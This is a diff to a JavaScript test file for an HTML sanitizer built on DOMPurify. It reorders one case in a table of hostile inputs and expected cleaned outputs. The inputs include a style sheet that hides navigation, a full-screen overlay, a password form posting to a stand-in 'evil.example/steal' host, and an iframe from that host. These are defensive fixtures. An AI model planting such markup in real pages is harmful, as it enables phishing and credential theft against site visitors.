@@ -7,7 +7,7 @@ const clean = noticeSanitizer(createDOMPurify(window));
 
 describe('the notice profile', () => {
   it.each([
-    ['a style sheet that hides the title bars', '<style>.navbar{display:none}</style><p>Notice</p>', '<p>Notice</p>'],
+    ['a style sheet that hides the title bars', '<p>Notice</p><style>.navbar{display:none}</style>', '<p>Notice</p>'],
     ['a full-screen fixed layer', '<div style="position:fixed;inset:0;z-index:9999;background:#fff">Win</div>', '<div>Win</div>'],
     ['a form asking for a password', '<form action="https://evil.example/steal" method="post"><input type="password" name="p"><button>Go</button></form>Text', 'GoText'],
     ['a frame', '<iframe src="https://evil.example/"></iframe>After', 'After'],
